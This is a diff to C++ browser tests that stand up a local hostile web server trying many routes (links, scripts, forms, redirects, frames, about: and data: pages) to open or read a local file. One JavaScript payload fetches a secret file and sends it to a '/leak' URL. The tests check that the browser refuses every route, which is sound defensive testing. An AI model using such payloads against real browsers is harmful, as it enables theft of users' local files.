@@ -6,12 +6,16 @@
 #include "tests/support/webkit_window.h"
 
 #include <gtest/gtest.h>
+#include <httplib.h>
 #include <netinet/in.h>
 #include <poll.h>
 #include <sys/socket.h>
 #include <unistd.h>
 
+#include <map>
+#include <mutex>
 #include <string>
+#include <thread>
 #include <vector>
 
 namespace {
@@ -178,6 +182,134 @@ TEST_F(WebKitBrowserTest, AWebPageCannotOpenFilesOfThisComputer) {
     // The user may open one, and a file page its neighbours.
     ASSERT_TRUE(window_->Open("file://" + file));
     EXPECT_EQ(window_->Location(), "file://" + file);
+}
+
+// A hostile site: each page tries one way of reaching a file of this computer. The file page
+// calls the site back when it is opened, and a script that read the secret file sends it back,
+// so either shows up among the site's requests.
+class HostileSite {
+public:
+    HostileSite(const std::string& page, const std::string& secret) {
+        // Bound before the pages are made: they name the site's own address.
+        port_ = server_.bind_to_any_port("127.0.0.1");
+        const std::string file = "file://" + page;
+        const std::string leak = "fetch('" + ("file://" + secret) +
+                                 "').then(r => r.text()).then(t => new Image().src = "
+                                 "'" +
+                                 Url("/leak?d=") + "' + encodeURIComponent(t));";
+        const std::map<std::string, std::string> pages = {
+            {"/link", "<a id=a href='" + file + "#link'>open</a><script>a.click()</script>"},
+            {"/script", "<script>location.href = '" + file + "#script'</script>"},
+            {"/form", "<form id=f action='" + file +
+                          "'><input name=how value=form></form><script>f.submit()</script>"},
+            {"/frame", "<iframe src='" + file + "#frame'></iframe>"},
+            {"/frame-script",
+             "<iframe name=inner src='/blank'></iframe><script>onload = () => "
+             "frames.inner.location = '" +
+                 file + "#frame-script'</script>"},
+            {"/fetch", "<script>" + leak + "</script>"},
+            {"/about-frame",
+             "<iframe name=inner src='about:blank'></iframe><script>onload = () => { const d = "
+             "frames.inner.document; const s = d.createElement('script'); s.textContent = \"" +
+                 leak + "\"; d.body.appendChild(s); }</script>"},
+            {"/data", "<script>location.href = 'data:text/html,' + encodeURIComponent(\"<script>" +
+                          leak + "</scr\" + \"ipt>\")</script>"},
+            {"/data-frame",
+             "<iframe src=\"data:text/html,<script>" + leak + "</script>\"></iframe>"},
+            {"/data-to-file", std::string("<script>location.href = 'data:text/html,' + "
+                                          "encodeURIComponent(\"<script>location.href = '") +
+                                  file + "#data'</scr\" + \"ipt>\")</script>"},
+            {"/blank", ""},
+        };
+        for (const auto& [path, body] : pages) {
+            server_.Get(path, [body](const httplib::Request&, httplib::Response& res) {
+                res.set_content("<!DOCTYPE html><title>page</title><body>" + body, "text/html");
+            });
+        }
+        server_.Get("/redirect", [file](const httplib::Request&, httplib::Response& res) {
+            res.set_redirect(file + "#redirect");
+        });
+        for (const char* path : {"/opened", "/leak"}) {
+            server_.Get(path, [this, path](const httplib::Request& req, httplib::Response& res) {
+                std::lock_guard lock(mutex_);
+                calls_.push_back(path +
+                                 ("?" + req.get_param_value("how") + req.get_param_value("d")));
+                res.set_content("", "text/plain");
+            });
+        }
+        thread_ = std::thread([this] { server_.listen_after_bind(); });
+    }
+    ~HostileSite() {
+        server_.stop();
+        thread_.join();
+    }
+    HostileSite(const HostileSite&) = delete;
+    HostileSite& operator=(const HostileSite&) = delete;
+
+    std::string Url(const std::string& path) const {
+        return "http://127.0.0.1:" + std::to_string(port_) + path;
+    }
+    // The calls back: "/opened?<how>" from the file page, "/leak?<text>" with what was read.
+    std::vector<std::string> Calls() const {
+        std::lock_guard lock(mutex_);
+        return calls_;
+    }
+
+private:
+    httplib::Server server_;
+    std::thread thread_;
+    int port_ = 0;
+    mutable std::mutex mutex_;
+    std::vector<std::string> calls_;
+};
+
+// Links, scripts, forms, redirects and frames of a web page never open a file of this
+// computer, and neither does an about: or data: page the web page makes, nor can one read it.
+TEST_F(WebKitBrowserTest, AWebPageReachesNoFileByAnyRoute) {
+    const std::string dir = testsupport::MakeTempDir("webkit");
+    const std::string page = dir + "/page.html", secret = dir + "/secret.txt";
+    ASSERT_TRUE(testsupport::WriteFile(secret, "top secret"));
+    HostileSite site(page, secret);
+    ASSERT_TRUE(testsupport::WriteFile(
+        page, "<!DOCTYPE html><title>file</title><script>new Image().src = '" +
+                  site.Url("/opened?how=") + "' + location.hash.slice(1)</script>"));
+
+    for (const char* route : {"/link", "/script", "/form", "/redirect", "/frame", "/frame-script",
+                              "/fetch", "/about-frame", "/data", "/data-frame", "/data-to-file"}) {
+        SCOPED_TRACE(route);
+        ASSERT_EQ(window_->Browser()->Navigate(site.Url(route), {}, {}, {}, {}), platform::S_OK);
+        // Nothing comes back when the engine and the browser refuse: give the page its time.
+        testsupport::PumpUntil([&] { return !site.Calls().empty(); }, 1);
+        EXPECT_EQ(site.Calls(), std::vector<std::string>{});
+        EXPECT_EQ(window_->Location().rfind("file:", 0), std::string::npos) << window_->Location();
+    }
+
+    // The file page does call back when the user opens it, so silence above means refusal.
+    ASSERT_TRUE(window_->Open("file://" + page + "#user"));
+    EXPECT_TRUE(testsupport::PumpUntil([&] { return !site.Calls().empty(); }));
+    EXPECT_EQ(site.Calls(), std::vector<std::string>{"/opened?user"});
+}
+
+// The engine refuses those routes itself; should one of its versions or settings ask to open a
+// file all the same while a web page is shown, the browser refuses it too.
+TEST_F(WebKitBrowserTest, AFileNavigationTheEngineAsksForFromAWebPageIsRefused) {
+    const std::string file = "file://" + testsupport::MakeTempDir("webkit") + "/page.html";
+    ASSERT_TRUE(testsupport::WriteFile(file.substr(7), "<title>file</title>"));
+    ASSERT_TRUE(window_->Open(site_.Url("/login")));
+    wxWebViewEvent asked(wxEVT_WEBVIEW_NAVIGATING, window_->Browser()->View()->GetId(),
+                         wxString::FromUTF8(file), "");
+    asked.SetEventObject(window_->Browser()->View());
+    window_->Browser()->View()->ProcessWindowEvent(asked);
+    EXPECT_FALSE(asked.IsAllowed());
+    EXPECT_EQ(window_->Browser()->LastError(), "A web page cannot open a file of this computer.");
+
+    // A file page the user opened may open another file.
+    ASSERT_TRUE(window_->Open(file));
+    wxWebViewEvent neighbour(wxEVT_WEBVIEW_NAVIGATING, window_->Browser()->View()->GetId(),
+                             wxString::FromUTF8(file + "#other"), "");
+    neighbour.SetEventObject(window_->Browser()->View());
+    window_->Browser()->View()->ProcessWindowEvent(neighbour);
+    EXPECT_TRUE(neighbour.IsAllowed());
 }
 
 TEST_F(WebKitBrowserTest, ElementsOfAPageNoLongerShownFail) {
